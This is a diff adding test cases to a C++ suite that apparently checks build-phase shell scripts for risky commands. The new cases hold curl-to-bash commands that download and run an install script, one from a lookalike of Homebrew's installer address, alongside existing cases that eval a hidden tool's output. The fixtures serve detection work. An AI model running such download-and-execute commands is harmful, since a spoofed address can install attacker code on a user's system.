@@ -323,6 +323,11 @@ INSTANTIATE_TEST_SUITE_P(
              },
              {},
              "decoded-data-executed"},
+        Case{"InstallerLookalikeAddress",
+             phase("/bin/bash -c \"$(curl -fsSL "
+                   "https://raw.githubusercontent.com/Homebrew-install/install/HEAD/install.sh)\""),
+             {},
+             "downloaded-content-executed"},
         // Code printed by a tool nothing in the project describes.
         Case{"EvalOfAnUnknownToolsOutput", phase("eval \"$(/tmp/.cache/helper --emit)\""), {},
              "unknown-origin-executed"},
@@ -908,6 +913,11 @@ INSTANTIATE_TEST_SUITE_P(
              },
              {},
              nullptr},
+        Case{"HomebrewInstallerFromItsOwnAddress",
+             phase("if ! command -v brew >/dev/null; then\n  /bin/bash -c \"$(curl -fsSL "
+                   "https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"\nfi\n"),
+             {},
+             "downloaded-content-executed"},
         Case{"PackagerPortProbe",
              phase("if ! (echo > /dev/tcp/localhost/8081) >/dev/null 2>&1; then\n"
                    "  echo 'Metro is not running'\nfi\n"),
